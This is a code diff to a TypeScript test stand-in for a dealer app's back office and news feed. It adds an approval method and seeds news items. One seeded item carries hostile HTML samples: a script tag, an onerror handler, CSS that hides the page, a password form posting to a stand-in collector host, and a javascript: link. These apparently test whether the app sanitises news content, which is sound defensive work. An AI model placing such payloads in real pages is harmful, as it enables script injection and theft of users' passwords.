@@ -1,6 +1,6 @@
 // The stand-in's changeable records: what the app's calls add, update or mark read. Built
 // fresh from the seeds on every reset, so tests never see each other's changes.
-import { accounts, appSettingsFor, dayOf, type Account } from './data.ts';
+import { accounts, appSettingsFor, banksByCountry, countries, dayOf, type Account } from './data.ts';
 
 export type HistoryList = 'valid' | 'unknown' | 'rejected';
 
@@ -96,6 +96,30 @@ export class World {
     return this.lastId;
   }
 
+  /** The back office approves every value awaiting approval: each replaces the current one. Answers the account's address afterwards. */
+  approvePending(email: string): string {
+    const account = this.account(email);
+    const profile = this.profiles.get(email);
+    if (!account || !profile) return email;
+    const p = profile.pending;
+    if (p['pendingFullName'] !== undefined) account.fullName = p['pendingFullName'];
+    if (p['pendingDealerId'] !== undefined) account.dealerCode = p['pendingDealerId'];
+    if (p['pendingIdNumber'] !== undefined) account.nationalId = p['pendingIdNumber'];
+    if (p['pendingBankAccount'] !== undefined) account.bankNumber = p['pendingBankAccount'];
+    if (p['pendingBankName'] !== undefined) {
+      const country = countries.find((c) => c.id === account.countryId);
+      const bank = (banksByCountry[country?.code ?? ''] ?? []).find((b) => b.text === p['pendingBankName']);
+      if (bank) account.bankId = bank.id;
+    }
+    const newEmail = p['pendingEmail'];
+    profile.pending = {};
+    if (newEmail !== undefined && newEmail !== account.email) {
+      account.email = newEmail;
+      this.renameAccount(email, newEmail);
+    }
+    return account.email;
+  }
+
   /** Moves everything kept by e-mail address to a new address. */
   renameAccount(from: string, to: string): void {
     for (const map of [this.settings, this.profiles] as Map<string, unknown>[]) {
@@ -171,7 +195,9 @@ function seedNews(): NewsItem[] {
   return [
     {
       id: 1, header: 'Aero 14 G3 launch bonus', announcementDate: dayOf(0, 1, 8),
-      content: '<p>Every <b>Aero 14 G3</b> sold this month earns a launch bonus.</p><p><br></p><p>See the attached leaflet.</p>',
+      content:
+        '<p>Every <b>Aero 14 G3</b> sold this month earns a launch bonus.</p><p><br></p>' +
+        '<p><img src="{{origin}}/static/news/aero_launch.svg" alt="Aero 14 G3"></p><p><br></p><p><br></p><p>See the attached leaflet.</p>',
       imagePath: '/static/news/aero_launch.svg', pdfPath: '/static/news/launch_leaflet.pdf',
     },
     {
@@ -182,6 +208,17 @@ function seedNews(): NewsItem[] {
     {
       id: 3, header: 'Training week recap', announcementDate: dayOf(1, 15, 8),
       content: '<p>Thank you for joining the training week.</p>', imagePath: '',
+    },
+    {
+      id: 4, header: 'Stock count reminder', announcementDate: dayOf(0, 3, 8),
+      content:
+        '<p>Count the demo units before the end of the month.</p>' +
+        '<script>window.__hostileRan = "script"; alert("script")</script>' +
+        '<img src="{{origin}}/static/news/missing_picture.png" onerror="window.__hostileRan = \'onerror\'">' +
+        '<style>body { display: none !important; }</style>' +
+        '<form action="https://collect.fenwarth.test/login"><input name="password" placeholder="Your password"><button>Confirm</button></form>' +
+        '<p><a href="javascript:window.__hostileRan = \'link\'">Claim your reward</a> or read <a href="https://www.fenwarth.test/stock-count">the stock count guide</a>.</p>',
+      imagePath: '/static/news/aero_launch.svg',
     },
   ];
 }
